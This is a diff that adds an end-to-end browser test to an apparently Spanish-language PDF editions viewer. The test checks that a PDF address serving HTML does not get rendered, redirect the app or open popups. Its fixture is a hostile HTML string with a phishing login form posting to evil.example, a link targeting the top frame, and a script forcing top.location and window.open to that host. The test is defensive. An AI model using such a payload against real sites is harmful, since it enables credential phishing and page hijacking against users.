@@ -181,3 +181,33 @@ describe('a first page of thousands of items', () => {
     await context.close();
   });
 });
+
+describe('a PDF address that answers a page', () => {
+  it('an edition whose PDF address answers an HTML page draws nothing of it, and the app stays', async () => {
+    const hostile =
+      '<html><body><form action="https://evil.example/login"><input name="p"></form>' +
+      '<a id="go" href="https://evil.example/" target="_top">Ingresar</a>' +
+      '<script>top.location = "https://evil.example/"; window.open("https://evil.example/")</script></body></html>';
+    const { page, context, pageErrors, consoleLines } = await openApp(stack, {
+      path: '/ediciones',
+      beforeOpen: (p) =>
+        p.route(/\/media\/pdf\//, (route) => route.fulfill({ status: 200, contentType: 'text/html', body: hostile })),
+    });
+    const appUrl = page.url();
+    const popups: unknown[] = [];
+    context.on('page', (opened) => popups.push(opened.url()));
+    await visible(page, 'edicion-0').waitFor({ timeout: 15_000 });
+    await visible(page, 'edicion-0').focus();
+    await page.keyboard.press('Enter');
+    const viewer = visible(page, 'detalle-edicion');
+    await viewer.waitFor({ timeout: 15_000 });
+    await waitFor(() => consoleLines.some((line) => line.includes('Error al mostrar el PDF:')), 10_000, 'el error del visor');
+    await page.waitForTimeout(500);
+    assert.equal(await viewer.locator('iframe').count(), 0);
+    assert.equal(page.url(), appUrl);
+    assert.deepEqual(popups, []);
+    await viewer.getByText('Cerrar PDF').waitFor();
+    assert.deepEqual(pageErrors, []);
+    await context.close();
+  });
+});
